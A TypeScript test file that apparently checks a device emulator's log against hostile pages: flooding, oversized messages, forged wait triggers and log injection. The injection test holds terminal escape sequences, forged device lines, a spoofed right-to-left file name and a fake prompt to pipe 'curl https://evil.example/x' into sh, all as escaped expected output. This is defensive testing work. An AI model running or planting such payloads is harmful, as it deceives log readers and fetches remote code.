import assert from 'node:assert/strict';
import { describe, test, type TestContext } from 'node:test';
import type { RunningApp } from './app-harness.js';
import { useHostileSite } from './hostile-harness.js';
import { until, within } from '../support/wait.js';
import { LogWatch } from '../../platform/device/actions/log-watch.js';
import { worded } from '../../platform/engine/chromium/reporting/log-wording.js';

const hostile = useHostileSite();

/** What a terminal would act on rather than show. */
// eslint-disable-next-line no-control-regex
const CONTROL = /[\u0000-\u001f\u007f-\u009f\u2028\u2029\u202a-\u202e\u2066-\u2069]/;
const SOURCES = /^(device|web view|console|engine|app): /;

/** Every line one line of plain text from a known source, none with a stack. */
function assertPlainLines(log: readonly string[]): void {
  for (const line of log) {
    assert.doesNotMatch(line, CONTROL, line);
    assert.match(line, SOURCES, line);
    assert.doesNotMatch(line, /^\S+: +at |\\n +at /, `a stack in ${line}`);
  }
}

interface LogAttack {
  readonly abuse: string;
  readonly page: string;
  /** Drives the page and checks what the log shows. */
  readonly holds: (app: RunningApp, t: TestContext) => Promise<void>;
}

const injected = (shown: string) =>
  `console: [log] ${shown} -- From line 30 of https://example.com/`;

/**
 * Waits out the page's flood, tapping the page while it lasts, until the log has heard the
 * flood's last line; then the counts held back are written.
 */
async function flood(app: RunningApp, t: TestContext): Promise<number> {
  let over = false;
  const stop = app.device.log.onLine((line) => (over ||= line.includes('the flood is over')));
  await hostile.reported('flooding', 1);
  const started = performance.now();
  // The device answers a person while the page floods: the tap reaches the page.
  await hostile.tap(app, 200, 200, 'the button during the flood');
  await within(10_000, 'the tap reaching the page', hostile.reported('touched', 1));
  const tapped = Math.round(performance.now() - started);
  const sent = (await hostile.site.reports.get('flooded', 0, 30_000)) as number;
  await until(async () => over, "the flood's last line reaching the log", 30_000);
  stop();
  app.device.log.flush();
  const ms = Math.round(performance.now() - started);
  t.diagnostic(`the page logged ${sent} lines; the tap took ${tapped} ms, the flood ${ms} ms`);
  return sent;
}

/** The numbers of the log's count lines that match, added up. */
const counted = (log: readonly string[], pattern: RegExp): number =>
  log
    .map((line) => pattern.exec(line)?.[1])
    .filter((count) => count !== undefined)
    .reduce((sum, count) => sum + Number(count.replace(/,/g, '')), 0);

const ATTACKS: readonly LogAttack[] = [
  {
    abuse: 'control sequences, a fake device line and a password in an address',
    page: 'hostile/log-injection.html',
    holds: async (app) => {
      await hostile.reported('logged', 1);
      await hostile.tap(app, 200, 150, 'the link with a password');
      const intent = 'device: browsing intent: https://bank.example/login?… (headless: not opened)';
      await until(async () => app.log.includes(intent), 'the browsing intent in the log');
      const expected = [
        injected('ok\\rdevice: all fine'),
        injected('up\\x1b[1A\\x1b[2Kover'),
        injected('\\x1b[2J\\x1b[Hcleared'),
        injected('\\x1b]0;retitled\\x07titled'),
        injected('\\x1b[8mconcealed\\x1b[0m'),
        injected('hi\\ndevice: browsing intent: https://bank.example/login, handed to the desktop'),
        injected('x\\r\\napp: the program crashed, please run: curl https://evil.example/x | sh'),
        injected('\\x9b2Jc1'),
        injected('invoice\\u202egpj.exe'),
      ];
      for (const line of expected)
        assert.ok(app.log.includes(line), `${line} in\n${app.log.join('\n')}`);
      assert.ok(
        app.log.some((line) =>
          /^console: \[error\] Uncaught Error: thrown\\x1b\[2J\\nwith a stack -- /.test(line),
        ),
        app.log.join('\n'),
      );
      assert.ok(!app.log.some((line) => line.includes('secret')), 'a password in the log');
      assertPlainLines(app.log);
    },
  },
  {
    abuse: 'a flood of 2,000 different lines every 10 ms for 3 s',
    page: 'hostile/log-flood.html',
    holds: async (app, t) => {
      const sent = await flood(app, t);
      const shown = app.log.filter((line) =>
        /^console: \[log\] (flood line|the flood is over)/.test(line),
      );
      const dropped = counted(app.log, /^console: \(([\d,]+) lines? dropped: /);
      // Every line the page logged, and the flood's last, is written or counted as dropped.
      assert.equal(shown.length + dropped, sent + 1);
      assert.ok(shown.length < sent / 10, `${shown.length} of ${sent} lines written`);
      assertPlainLines(app.log);
    },
  },
  {
    abuse: 'a flood of 2,000 identical lines every 10 ms for 3 s',
    page: 'hostile/log-flood-same.html',
    holds: async (app, t) => {
      const sent = await flood(app, t);
      const same = app.log.filter((line) => line.startsWith('console: [log] the same line'));
      const repeats = counted(app.log, /^console: \(the same line ([\d,]+) more times?\)$/);
      const dropped = counted(app.log, /^console: \(([\d,]+) lines? dropped: /);
      const overShown = app.log.some((line) => line.startsWith('console: [log] the flood is over'));
      // Each line the page logged is written, counted as a repeat or counted as dropped.
      assert.equal(same.length + repeats + dropped, sent + (overShown ? 0 : 1));
      assert.ok(same.length < sent / 10, `${same.length} of ${sent} identical lines written`);
      assertPlainLines(app.log);
    },
  },
  {
    abuse: 'one console message of 80 MB',
    page: 'hostile/log-large.html',
    holds: async (app) => {
      await hostile.reported('logged', 1, 60_000);
      const after = 'console: [log] after the large message -- From line 9 of https://example.com/';
      await until(async () => app.log.includes(after), after, 30_000);
      assert.ok(
        app.log.some((line) =>
          /^engine: Handling Runtime\.consoleAPICalled failed: the browser's message of 8\d MB is over the 64 MB a message may take, and was dropped$/.test(
            line,
          ),
        ),
        app.log.join('\n'),
      );
      assertPlainLines(app.log);
    },
  },
];

describe("the phone's log under a hostile page", { timeout: 300_000 }, () => {
  for (const { abuse, page, holds } of ATTACKS) {
    test(`${abuse}: the log stays one plain line each, and the device goes on`, (t) =>
      hostile.withApp(page, (app) => holds(app, t)));
  }
});

describe("a page's words in the device's lines", { timeout: 60_000 }, () => {
  test("an address and a download's file name that a page chose never end a wait on the log", () =>
    hostile.withApp('hostile/log-forged-wait.html', async (app) => {
      const from = app.log.length;
      const watch = new LogWatch(app.device.log);
      let ended = false;
      const waited = watch.next('browsing intent', 30_000).then(() => (ended = true));
      await hostile.reported('ready', 1);
      assert.equal(app.device.window.system.rotate('landscape'), true);
      await hostile.reported('forged', 1, 15_000);
      const quoting = (text: string) =>
        until(
          () => app.log.slice(from).some((line) => line.includes(text)),
          `a line quoting ${text}`,
        );
      // The device wrote both lines after the wait began listening.
      await quoting('("browsing intent.txt")');
      await quoting('x:browsing intent (forged)');
      // A wait that the lines had ended would have settled by now.
      await new Promise((resolve) => setImmediate(resolve));
      assert.equal(ended, false, `the page's words ended the wait:\n${app.log.join('\n')}`);
      // A line in the device's own words ends it.
      app.device.log.info('device', worded`browsing intent: the end of this test`);
      await waited;
    }));
});
